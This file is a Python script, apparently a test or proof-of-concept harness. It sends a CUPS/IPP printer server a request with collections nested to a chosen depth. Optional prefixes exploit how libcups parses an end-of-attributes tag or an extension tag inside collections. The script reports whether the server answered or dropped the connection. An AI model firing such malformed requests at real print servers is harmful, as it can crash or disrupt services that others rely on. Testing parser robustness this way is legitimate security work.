#!/usr/bin/python3
# Sends the printer URI a Get-Printer-Attributes whose operation group holds a collection nested
# DEPTH levels deep, and prints the HTTP status line of the answer ("closed" when the server
# closed the connection before answering). FORM says what comes before that collection:
#   plain       nothing
#   end-tag     a collection closed by an end-of-attributes tag (3), as libcups' reader closes
#               a collection at that tag and reads on
#   extension   an attribute of the extension tag (0x7F)
#   send-nested.py HOST PORT PATH DEPTH [FORM]
import os, socket, sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from raw_ipp import attr, http_head, request

host, port, path, depth = sys.argv[1], int(sys.argv[2]), sys.argv[3], int(sys.argv[4])
form = sys.argv[5] if len(sys.argv) > 5 else "plain"

before = {
    "plain": b"",
    "end-tag": attr(0x34, "w", "") + attr(0x4A, "", "m") + attr(0x44, "", "k") + b"\x03",
    "extension": attr(0x7F, "w", "\0\0\0\x44k"),
}[form]
ipp = request(0x000B, host, port, path) + before
ipp += attr(0x34, "x", "")  # begCollection, then a member holding the next level
ipp += (attr(0x4A, "", "m") + attr(0x34, "", "")) * depth
ipp += attr(0x37, "", "") * (depth + 1)
ipp += b"\x03"
reply = b""
with socket.create_connection((host, port), timeout=60) as s:
    try:
        s.sendall(http_head(host, port, path, len(ipp)) + ipp)
    except OSError:
        pass
    try:
        while b"\r\n" not in reply and (chunk := s.recv(4096)):
            reply += chunk
    except OSError:
        pass
print(reply.split(b"\r\n")[0].decode() if reply else "closed")
